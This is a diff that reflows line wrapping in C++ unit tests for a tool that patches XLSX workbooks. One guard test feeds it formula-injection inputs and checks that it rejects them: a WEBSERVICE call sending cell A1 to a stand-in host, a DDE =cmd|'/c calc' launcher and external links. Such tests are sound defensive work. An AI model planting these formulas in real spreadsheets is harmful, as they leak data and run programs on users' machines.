@@ -7,11 +7,13 @@ using namespace xfx;
 
 namespace {
 
-
 Book simple() {
-  return book({{"Data", rowsXml("<row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>Depth</t></is></c><c r=\"B1\" s=\"1\"><v>5</v></c></row>"
-                                "<row r=\"3\" spans=\"1:2\"><c r=\"A3\"><v>1</v></c><c r=\"C3\"><v>3</v></c></row>")},
-               {"Other", rowsXml("")}});
+  return book(
+      {{"Data",
+        rowsXml(
+            "<row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>Depth</t></is></c><c r=\"B1\" s=\"1\"><v>5</v></c></row>"
+            "<row r=\"3\" spans=\"1:2\"><c r=\"A3\"><v>1</v></c><c r=\"C3\"><v>3</v></c></row>")},
+       {"Other", rowsXml("")}});
 }
 
 XlsxPatchResult runPatch(const Book& b, const char* operations, const QSet<QString>& text = {}) {
@@ -26,9 +28,9 @@ TEST(XlsxPatchLoop, CanApplyNamesEveryOperation) {
   EXPECT_FALSE(XlsxPatch::canApply(ops("[]")));
   EXPECT_FALSE(XlsxPatch::canApply(ops("[{\"op\":\"set_cell\"},{\"op\":\"merge\"}]")));
   EXPECT_FALSE(XlsxPatch::canApply(ops("[{\"cell\":\"A1\"}]")));
-  EXPECT_TRUE(XlsxPatch::canApply(ops(
-      "[{\"op\":\"set_cell\"},{\"op\":\"set_row\"},{\"op\":\"append_row\"},{\"op\":\"rename_sheet\"},"
-      "{\"op\":\"insert_values\"},{\"op\":\"insert_rows\"},{\"op\":\"delete_rows\"},{\"op\":\"fill_down\"}]")));
+  EXPECT_TRUE(XlsxPatch::canApply(
+      ops("[{\"op\":\"set_cell\"},{\"op\":\"set_row\"},{\"op\":\"append_row\"},{\"op\":\"rename_sheet\"},"
+          "{\"op\":\"insert_values\"},{\"op\":\"insert_rows\"},{\"op\":\"delete_rows\"},{\"op\":\"fill_down\"}]")));
   // apply fails only the unknown operation.
   const auto r = runPatch(simple(), "[{\"op\":\"merge\"},{\"op\":\"set_cell\",\"cell\":\"D4\",\"value\":7}]");
   EXPECT_EQ(r.failed, QStringList{"merge: merge cannot be done in place"});
@@ -40,12 +42,14 @@ TEST(XlsxPatchLoop, EachOperationIsAllOrNothing) {
   Book b = simple();
   b.add("xl/worksheets/sheet1.xml",
         QString::fromLatin1(kDecl) + "<worksheet xmlns=\"" + kMain + "\">" +
-            rowsXml("<row r=\"1\"><c r=\"A1\"><v>1</v></c><c r=\"B1\"><f t=\"shared\" ref=\"B1:B2\" si=\"0\">A1*2</f><v>2</v></c></row>"
+            rowsXml("<row r=\"1\"><c r=\"A1\"><v>1</v></c><c r=\"B1\"><f t=\"shared\" ref=\"B1:B2\" "
+                    "si=\"0\">A1*2</f><v>2</v></c></row>"
                     "<row r=\"2\"><c r=\"A2\"><v>2</v></c><c r=\"B2\"><f t=\"shared\" si=\"0\"/><v>4</v></c></row>") +
             "</worksheet>");
-  const auto r = runPatch(b, "[{\"op\":\"set_cell\",\"cell\":\"C1\",\"value\":\"one\"},"
-                        "{\"op\":\"set_row\",\"row\":1,\"values\":[\"9\",\"9\"]},"
-                        "{\"op\":\"set_cell\",\"cell\":\"C2\",\"value\":\"three\"}]");
+  const auto r = runPatch(b,
+                          "[{\"op\":\"set_cell\",\"cell\":\"C1\",\"value\":\"one\"},"
+                          "{\"op\":\"set_row\",\"row\":1,\"values\":[\"9\",\"9\"]},"
+                          "{\"op\":\"set_cell\",\"cell\":\"C2\",\"value\":\"three\"}]");
   ASSERT_EQ(r.failed.size(), 1);
   EXPECT_EQ(r.failed[0], "set_row: B1 holds a formula that other cells share; write the values next to it instead");
   EXPECT_EQ(r.done, (QStringList{"set Data!C1", "set Data!C2"}));
@@ -65,14 +69,16 @@ TEST(XlsxPatchLoop, SheetsAreFoundByNameInWorkbookOrder) {
                                "<sheet name=\"Data\" sheetId=\"1\" r:id=\"rId1\"/></sheets></workbook>");
   // Target before Id, and a Target from the package root.
   b.add("xl/_rels/workbook.xml.rels",
-        QString::fromLatin1(kDecl) + "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
-                                     "<Relationship Target=\"/xl/worksheets/sheet1.xml\" Type=\"x/worksheet\" Id=\"rId1\"/>"
-                                     "<Relationship Id=\"rId2\" Type=\"x/worksheet\" Target=\"worksheets/sheet2.xml\"/>"
-                                     "<Relationship Id=\"rId9\" Type=\"x/calcChain\" Target=\"calcChain.xml\"/></Relationships>");
-  const auto r = runPatch(b, "[{\"op\":\"set_cell\",\"cell\":\"A1\",\"value\":1},"
-                        "{\"op\":\"set_cell\",\"sheet\":\"  data \",\"cell\":\"D1\",\"value\":2},"
-                        "{\"op\":\"set_cell\",\"sheet\":\"Mud & Gas\",\"cell\":\"A2\",\"value\":3},"
-                        "{\"op\":\"rename_sheet\",\"sheet\":\"Nope\",\"new_name\":\"X\"}]");
+        QString::fromLatin1(kDecl) +
+            "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
+            "<Relationship Target=\"/xl/worksheets/sheet1.xml\" Type=\"x/worksheet\" Id=\"rId1\"/>"
+            "<Relationship Id=\"rId2\" Type=\"x/worksheet\" Target=\"worksheets/sheet2.xml\"/>"
+            "<Relationship Id=\"rId9\" Type=\"x/calcChain\" Target=\"calcChain.xml\"/></Relationships>");
+  const auto r = runPatch(b,
+                          "[{\"op\":\"set_cell\",\"cell\":\"A1\",\"value\":1},"
+                          "{\"op\":\"set_cell\",\"sheet\":\"  data \",\"cell\":\"D1\",\"value\":2},"
+                          "{\"op\":\"set_cell\",\"sheet\":\"Mud & Gas\",\"cell\":\"A2\",\"value\":3},"
+                          "{\"op\":\"rename_sheet\",\"sheet\":\"Nope\",\"new_name\":\"X\"}]");
   EXPECT_EQ(r.done, (QStringList{"set Mud & Gas!A1", "set Data!D1", "set Mud & Gas!A2"}));
   EXPECT_EQ(r.failed, QStringList{"rename_sheet: sheet \"Nope\" not found; sheets: Mud & Gas, Data"});
   EXPECT_EQ(Doc(sheetOf(r, 2)).v("A1"), "1");
@@ -83,9 +89,11 @@ TEST(XlsxPatchLoop, PackageIsRebuiltEntryByEntry) {
   Book b = simple();
   b.add("xl/calcChain.xml", "<calcChain/>");
   b.part("[Content_Types].xml")
-      .replace("</Types>", "<Override PartName=\"/xl/calcChain.xml\" ContentType=\"application/vnd.calcChain+xml\"/></Types>");
+      .replace("</Types>",
+               "<Override PartName=\"/xl/calcChain.xml\" ContentType=\"application/vnd.calcChain+xml\"/></Types>");
   b.part("xl/_rels/workbook.xml.rels")
-      .replace("</Relationships>", "<Relationship Id=\"rId9\" Type=\"x/calcChain\" Target=\"calcChain.xml\"/></Relationships>");
+      .replace("</Relationships>",
+               "<Relationship Id=\"rId9\" Type=\"x/calcChain\" Target=\"calcChain.xml\"/></Relationships>");
   b.add("docProps/app.xml", "<Properties>\x01 odd but kept</Properties>");
   PackageParts withFolder = b.parts;
   withFolder.insert(withFolder.begin() + 2, {"xl/media/", QByteArray()});
@@ -102,7 +110,8 @@ TEST(XlsxPatchLoop, PackageIsRebuiltEntryByEntry) {
   for (const char* same : {"_rels/.rels", "xl/styles.xml", "docProps/app.xml", "xl/worksheets/sheet2.xml"})
     EXPECT_EQ(out[same], in[same]) << same;
   EXPECT_NE(out["xl/worksheets/sheet1.xml"], in["xl/worksheets/sheet1.xml"]);
-  EXPECT_TRUE(out["xl/worksheets/sheet1.xml"].startsWith("<?xml version=\"1.0\" encoding=\"UTF-8\" standalone=\"yes\"?>"));
+  EXPECT_TRUE(
+      out["xl/worksheets/sheet1.xml"].startsWith("<?xml version=\"1.0\" encoding=\"UTF-8\" standalone=\"yes\"?>"));
   // Rebuilt even when nothing was done.
   const auto none = XlsxPatch::apply(input, ops("[{\"op\":\"set_cell\",\"cell\":\"x\"}]"));
   EXPECT_EQ(none.failed, QStringList{"set_cell: cell must look like \"B3\""});
@@ -119,7 +128,8 @@ TEST(XlsxPatchLoop, CalculationOnLoadTakesItsPlaceInTheWorkbook) {
       {"<calcPr fullCalcOnLoad=\"0\"/>", "<calcPr fullCalcOnLoad=\"0\"/>"},
       {"", "</sheets><calcPr fullCalcOnLoad=\"1\"/></workbook>"},
       // After definedNames, before what the schema puts later.
-      {"<definedNames><definedName name=\"x\">Data!$A$1</definedName></definedNames><pivotCaches><pivotCache cacheId=\"1\" r:id=\"rId8\"/></pivotCaches><extLst/>",
+      {"<definedNames><definedName name=\"x\">Data!$A$1</definedName></definedNames><pivotCaches><pivotCache "
+       "cacheId=\"1\" r:id=\"rId8\"/></pivotCaches><extLst/>",
        "</definedNames><calcPr fullCalcOnLoad=\"1\"/><pivotCaches>"},
       {"<fileRecoveryPr repairLoad=\"1\"/>", "</sheets><calcPr fullCalcOnLoad=\"1\"/><fileRecoveryPr"},
       {"<extLst><ext uri=\"x\"/></extLst>", "</sheets><calcPr fullCalcOnLoad=\"1\"/><extLst>"},
@@ -145,8 +155,9 @@ TEST(XlsxPatchLoop, WholeCallFailures) {
     EXPECT_STREQ(e.what(), "xl/_rels/workbook.xml.rels is missing");
   }
   // Keys of the wrong kind end the call, never a crash and never a failed line.
-  for (const char* bad : {"[{\"op\":\"set_row\",\"row\":\"x\",\"values\":[1]}]", "[{\"op\":\"set_row\",\"row\":2,\"values\":5}]",
-                          "[{\"op\":\"append_row\",\"values\":{\"a\":1}}]", "[5]"})
+  for (const char* bad :
+       {"[{\"op\":\"set_row\",\"row\":\"x\",\"values\":[1]}]", "[{\"op\":\"set_row\",\"row\":2,\"values\":5}]",
+        "[{\"op\":\"append_row\",\"values\":{\"a\":1}}]", "[5]"})
     EXPECT_THROW(runPatch(simple(), bad), XlsxBadOperation) << bad;
 }
 
@@ -196,26 +207,28 @@ TEST(XlsxPatchCells, ValuesBecomeFormulasNumbersOrText) {
 }
 
 TEST(XlsxPatchCells, PlacementStylesAndEmptyValues) {
-  const auto r = runPatch(simple(), "[{\"op\":\"set_cell\",\"cell\":\"B3\",\"value\":\"x\"},"
-                               "{\"op\":\"set_cell\",\"cell\":\"A2\",\"value\":4},"
-                               "{\"op\":\"set_cell\",\"cell\":\"B1\",\"value\":null},"
-                               "{\"op\":\"set_cell\",\"cell\":\"Z9\",\"value\":\"\"}]");
+  const auto r = runPatch(simple(),
+                          "[{\"op\":\"set_cell\",\"cell\":\"B3\",\"value\":\"x\"},"
+                          "{\"op\":\"set_cell\",\"cell\":\"A2\",\"value\":4},"
+                          "{\"op\":\"set_cell\",\"cell\":\"B1\",\"value\":null},"
+                          "{\"op\":\"set_cell\",\"cell\":\"Z9\",\"value\":\"\"}]");
   Doc d(sheetOf(r));
   QStringList order;
   for (auto x : d.doc.select_nodes("//*[local-name()='c']")) order << x.node().attribute("r").value();
   EXPECT_EQ(order, (QStringList{"A1", "B1", "A2", "A3", "B3", "C3"}));
   EXPECT_EQ(d.attr("//*[@r='3']", "spans"), "");  // a cell was added to row 3
-  EXPECT_EQ(d.attr("//*[@r='B1']", "s"), "1");     // emptied, style kept
+  EXPECT_EQ(d.attr("//*[@r='B1']", "s"), "1");    // emptied, style kept
   EXPECT_FALSE(d.cell("B1").child("v"));
   EXPECT_FALSE(d.cell("Z9"));
   EXPECT_EQ(d.count("//*[@r='9']"), 0);
   // Writing a member of a shared formula replaces only that cell.
   Book b = simple();
-  b.add("xl/worksheets/sheet1.xml", QString::fromLatin1(kDecl) + "<worksheet xmlns=\"" + kMain + "\">" +
-                                        rowsXml("<row r=\"1\"><c r=\"B1\"><f t=\"shared\" ref=\"B1:B3\" si=\"0\">A1*2</f></c></row>"
-                                                "<row r=\"2\"><c r=\"B2\"><f t=\"shared\" si=\"0\"/></c></row>"
-                                                "<row r=\"3\"><c r=\"B3\"><f t=\"shared\" si=\"0\"/></c></row>") +
-                                        "</worksheet>");
+  b.add("xl/worksheets/sheet1.xml",
+        QString::fromLatin1(kDecl) + "<worksheet xmlns=\"" + kMain + "\">" +
+            rowsXml("<row r=\"1\"><c r=\"B1\"><f t=\"shared\" ref=\"B1:B3\" si=\"0\">A1*2</f></c></row>"
+                    "<row r=\"2\"><c r=\"B2\"><f t=\"shared\" si=\"0\"/></c></row>"
+                    "<row r=\"3\"><c r=\"B3\"><f t=\"shared\" si=\"0\"/></c></row>") +
+            "</worksheet>");
   const auto m = runPatch(b, "[{\"op\":\"set_cell\",\"cell\":\"B2\",\"value\":5}]");
   EXPECT_TRUE(m.failed.isEmpty());
   Doc md(sheetOf(m));
@@ -225,30 +238,43 @@ TEST(XlsxPatchCells, PlacementStylesAndEmptyValues) {
 }
 
 TEST(XlsxPatchCells, FormulaGuardAndOutsideReach) {
-  Book b = book({{"Data", rowsXml("<row r=\"1\"><c r=\"A1\" t=\"s\"><v>0</v></c><c r=\"B1\"><v>5</v></c><c r=\"C1\" t=\"s\"><v>1</v></c></row>"
+  Book b = book({{"Data", rowsXml("<row r=\"1\"><c r=\"A1\" t=\"s\"><v>0</v></c><c r=\"B1\"><v>5</v></c><c r=\"C1\" "
+                                  "t=\"s\"><v>1</v></c></row>"
                                   "<row r=\"2\"><c r=\"A2\"/></row>") +
-                                  "<mergeCells count=\"1\"><mergeCell ref=\"A4:C5\"/></mergeCells>"}},
+                              "<mergeCells count=\"1\"><mergeCell ref=\"A4:C5\"/></mergeCells>"}},
                 {}, {"Depth", "<r><t>東京</t></r><rPh sb=\"0\" eb=\"2\"><t>トウキョウ</t></rPh>"});
   struct Case {
     const char* cell;
     const char* value;
     const char* failed;
   } cases[] = {
-      {"A1", "=B1", "set_cell: Data!A1 holds the label \"Depth\", which a formula would replace. Check the row: formulas go "
-                    "in the data rows below the header."},
+      {"A1", "=B1",
+       "set_cell: Data!A1 holds the label \"Depth\", which a formula would replace. Check the row: formulas go "
+       "in the data rows below the header."},
       // Phonetic runs are not part of the label.
-      {"C1", "=B1", "set_cell: Data!C1 holds the label \"東京\", which a formula would replace. Check the row: formulas go "
-                    "in the data rows below the header."},
+      {"C1", "=B1",
+       "set_cell: Data!C1 holds the label \"東京\", which a formula would replace. Check the row: formulas go "
+       "in the data rows below the header."},
       {"B1", "=A2", ""},
       {"A1", "plain text", ""},
-      {"B5", "=B1", "set_cell: Data!B5 is inside a merged block, so a formula there would be hidden. Check the row: "
-                    "formulas go in the data rows."},
+      {"B5", "=B1",
+       "set_cell: Data!B5 is inside a merged block, so a formula there would be hidden. Check the row: "
+       "formulas go in the data rows."},
       {"A4", "=B1", ""},
-      {"D1", "=WEBSERVICE(\"http://x.example/?\"&A1)", "set_cell: D1: formulas that reach outside the workbook (WEBSERVICE) are not written here; write the value instead"},
-      {"D1", "=hyperlink(\"http://x\")", "set_cell: D1: formulas that reach outside the workbook (HYPERLINK) are not written here; write the value instead"},
-      {"D1", "=cmd|'/c calc'!A1", "set_cell: D1: formulas that reach outside the workbook (a link to another program) are not written here; write the value instead"},
-      {"D1", "=[1]Sheet1!A5", "set_cell: D1: formulas that reach outside the workbook (another workbook) are not written here; write the value instead"},
-      {"D1", "=_xlfn.IMAGE(\"x\")", "set_cell: D1: formulas that reach outside the workbook (IMAGE) are not written here; write the value instead"},
+      {"D1", "=WEBSERVICE(\"http://x.example/?\"&A1)",
+       "set_cell: D1: formulas that reach outside the workbook (WEBSERVICE) are not written here; write the value "
+       "instead"},
+      {"D1", "=hyperlink(\"http://x\")",
+       "set_cell: D1: formulas that reach outside the workbook (HYPERLINK) are not written here; write the value "
+       "instead"},
+      {"D1", "=cmd|'/c calc'!A1",
+       "set_cell: D1: formulas that reach outside the workbook (a link to another program) are not written here; write "
+       "the value instead"},
+      {"D1", "=[1]Sheet1!A5",
+       "set_cell: D1: formulas that reach outside the workbook (another workbook) are not written here; write the "
+       "value instead"},
+      {"D1", "=_xlfn.IMAGE(\"x\")",
+       "set_cell: D1: formulas that reach outside the workbook (IMAGE) are not written here; write the value instead"},
       {"D1", "=\"WEBSERVICE(|[1]\"&B1", ""},
       {"D1", "=SUM(MYCALL(1))", ""},
   };
@@ -267,9 +293,10 @@ TEST(XlsxPatchCells, FormulaGuardAndOutsideReach) {
 }
 
 TEST(XlsxPatchCells, RowsAppendedAndSetAndTheUsedRange) {
-  Book b = book({{"Data", "<dimension ref=\"A1:F40\"/>" +
-                              rowsXml("<row r=\"40\"><c r=\"F40\"><v>1</v></c></row><row r=\"41\"><c r=\"A41\" s=\"1\"/></row>"
-                                      "<row r=\"42\" s=\"1\" customFormat=\"1\"/>")}});
+  Book b = book(
+      {{"Data", "<dimension ref=\"A1:F40\"/>" +
+                    rowsXml("<row r=\"40\"><c r=\"F40\"><v>1</v></c></row><row r=\"41\"><c r=\"A41\" s=\"1\"/></row>"
+                            "<row r=\"42\" s=\"1\" customFormat=\"1\"/>")}});
   const auto r = XlsxPatch::apply(b.zip(), ops("[{\"op\":\"append_row\",\"values\":[\"a\",2]},"
                                                "{\"op\":\"set_row\",\"row\":0,\"values\":[1]},"
                                                "{\"op\":\"set_row\",\"row\":7},"
@@ -293,11 +320,14 @@ TEST(XlsxPatchCells, FormulaWarningsOfTheCalculatorPass) {
   auto r = XlsxPatch::apply(b.zip(), ops("[{\"op\":\"set_cell\",\"cell\":\"B2\",\"value\":\"=A1*2\"},"
                                          "{\"op\":\"set_cell\",\"cell\":\"C2\",\"value\":\"=A2*2\"},"
                                          "{\"op\":\"append_row\",\"values\":[\"=A1+1\"]}]"));
-  EXPECT_EQ(r.flags, QStringList{"Data: these formulas could not be worked out: B2. Check they point at numbers, not at labels."});
+  EXPECT_EQ(
+      r.flags,
+      QStringList{"Data: these formulas could not be worked out: B2. Check they point at numbers, not at labels."});
   EXPECT_EQ(Doc(sheetOf(r)).v("C2"), "6");
   r = XlsxPatch::apply(b.zip(), ops("[{\"op\":\"set_row\",\"row\":5,\"values\":[\"=A7\",\"=SUM(A8:A9)\",\"=A7*4\"]}]"));
-  EXPECT_EQ(r.flags, QStringList{"Data: every formula just written comes to 0, so the numbers are not in the rows they use. "
-                                 "Check which rows and sheet hold the data."});
+  EXPECT_EQ(r.flags,
+            QStringList{"Data: every formula just written comes to 0, so the numbers are not in the rows they use. "
+                        "Check which rows and sheet hold the data."});
 }
 
 }  // namespace
